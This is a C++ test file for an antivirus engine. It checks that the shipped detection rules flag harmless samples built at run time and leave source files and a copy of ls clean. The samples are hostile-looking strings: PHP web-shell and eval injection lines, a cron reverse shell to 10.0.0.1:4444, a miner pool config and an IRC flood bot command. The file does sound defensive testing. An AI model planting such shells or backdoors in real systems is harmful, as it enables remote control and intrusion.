// The shipped bases against harmless files built at run time (each rule finds its own), and
// against files that must stay clean: the repository's sources and a copy of ls.
#include <filesystem>

#include "engine_test_support.h"

namespace avengine::test {
namespace {

// Puts a file on disk or picks an existing one, scans it with the fixture's engine and checks the
// single record that comes back. SetUp gives each test its own temp folder and engine, and Scan
// runs one path through a fresh context. The hash line test makes the engine again on small bases
// of its own before each scan, so there Scan answers for that one line.
class ShippedRulesTest : public ::testing::Test {
 protected:
  void SetUp() override {
    root_ = oqa::test::MakeTempFolder("avengine-shipped");
    UseConfig("<config/>");
    engine_.Make(QUIBL_BASES_DIR, "");
  }
  void TearDown() override { oqa::test::RemoveTempFolder(root_); }

  // The detection of one file, or an empty record.
  VerdictRecord Scan(const std::string& path) {
    RecordingLocator locator;
    auto context = engine_.Context(&locator);
    auto io = OpenCounting(path, nullptr);
    const ScanIoSettings settings = MakeScanSettings(path);
    EXPECT_EQ(context->ScanIo(io.get(), &settings), oqa::rc::kOk);
    locator.ExpectAllCompleted();
    const auto detections = locator.Detections();
    // Only the first detection is returned; callers tell the empty record by its `present` field.
    return detections.empty() ? VerdictRecord{} : detections[0].second;
  }

  std::string root_;
  EngineUnderTest engine_;
};

TEST_F(ShippedRulesTest, EveryRuleFindsItsHarmlessSample) {
  // Each sample is joined from pieces so that no source file holds what the rule looks for.
  const std::string elf = std::string("\x7f") + "ELF" + std::string(60, '\0');
  // In the preload sample the zero bytes are added as characters, because a zero inside a literal
  // would end the text there. The ELF head keeps its escape apart from the letters, since E is a
  // hex digit and would be read into it.
  static const struct {
    const char* name;
    std::string bytes;
    const char* threat;
    std::uint32_t level;
    std::uint32_t curability;
  } cases[] = {
      {"test sample", TestSample(), "Test.EICAR", 0, 0},
      {"miner config",
       std::string("{\"pools\": [{\"url\": \"stratum") + "+tcp://pool.example:3333\"}]}\n",
       "Linux.Miner.Config", 2, 0},
      {"php injection",
       std::string("<?php echo 1; ?>\n<?php @eval(base64_") + "decode($_POST['k'])); ?>\n",
       "PHP.Inject.EvalRequest", 0, 1},
      {"php shell", std::string("<?php system($_") + "GET['cmd']); ?>\n", "PHP.WebShell.ShellExec",
       0, 0},
      {"preload hider",
       elf + "/etc/ld.so." + "preload" + '\0' + "readdir" + '\0' + "process_to_" + "filter",
       "Linux.Rootkit.PreloadHider", 0, 0},
      {"irc bot", std::string("NICK x\nJOIN #") + "c\nPRIVMSG #c :UDP" + "FLOOD 1.2.3.4\n",
       "Linux.Bot.IrcFlood", 0, 0},
      {"cron reverse shell",
       std::string("* * * * * root bash -i >& /dev/") + "tcp/10.0.0.1/4444 0>&1\n",
       "Linux.Backdoor.ReverseShell", 0, 1},
  };
  int i = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string path = root_ + "/sample" + std::to_string(i++);
    WriteFile(path, c.bytes);
    const VerdictRecord v = Scan(path);
    ASSERT_TRUE(v.present);
    EXPECT_EQ(v.name, c.threat);
    EXPECT_EQ(v.level, c.level);
    EXPECT_EQ(v.status, 0u);
    EXPECT_EQ(v.curability, c.curability);
  }
}

// Each line of the shipped hash list finds the test sample on its own: the sizes it gives are
// the sample's.
TEST_F(ShippedRulesTest, EachShippedHashLineFindsTheTestSampleAlone) {
  const std::string list = ReadWhole(QUIBL_BASES_DIR "/hashes/test.hsh");
  std::vector<std::string> lines;
  // Splits the list into lines without blanks and comments. For "#x\nab" the first line ends at 2
  // and is dropped; the second starts at 3, finds no newline, ends at the size, 5, and is kept;
  // `at` becomes 6 and the loop stops.
  for (std::size_t at = 0, end; at < list.size(); at = end + 1) {
    end = list.find('\n', at);
    if (end == std::string::npos) end = list.size();
    if (list[at] != '#' && end > at) lines.push_back(list.substr(at, end - at));
  }
  ASSERT_EQ(lines.size(), 2u);
  const std::string path = root_ + "/sample.com";
  WriteFile(path, TestSample());
  int i = 0;
  for (const std::string& line : lines) {
    SCOPED_TRACE(line);
    // A folder per line, bases0 and then bases1, keeps the other line out of the engine that
    // scans.
    engine_.MakeWith(root_ + "/bases" + std::to_string(i++), {{"hashes/test.hsh", line + "\n"}});
    const VerdictRecord v = Scan(path);
    ASSERT_TRUE(v.present);
    EXPECT_EQ(v.name, "Test.EICAR");
  }
}

TEST_F(ShippedRulesTest, SourcesAndSystemBinaryStayClean) {
  std::vector<std::string> files;
  const std::filesystem::path source(QUIBL_SOURCE_DIR);
  for (auto it = std::filesystem::recursive_directory_iterator(source);
       it != std::filesystem::recursive_directory_iterator(); ++it) {
    const std::string name = it->path().filename().string();
    if (it->is_directory() && (name == ".git" || name == "build")) {
      // Has to be set before the iterator advances, which then steps past the folder instead of
      // into it.
      it.disable_recursion_pending();
      continue;
    }
    // The link test is separate because is_regular_file follows links. The size, below 8 MiB, is
    // asked last, for regular files only.
    if (it->is_regular_file() && !it->is_symlink() && it->file_size() < (8u << 20)) {
      files.push_back(it->path().string());
    }
  }
  std::filesystem::copy_file("/usr/bin/ls", root_ + "/ls");
  files.push_back(root_ + "/ls");
  // Without this a walk that found next to nothing would let the loop below pass.
  ASSERT_GT(files.size(), 50u);
  for (const std::string& path : files) {
    const VerdictRecord v = Scan(path);
    EXPECT_FALSE(v.present) << path << ": " << v.name;
  }
}

}  // namespace
}  // namespace avengine::test
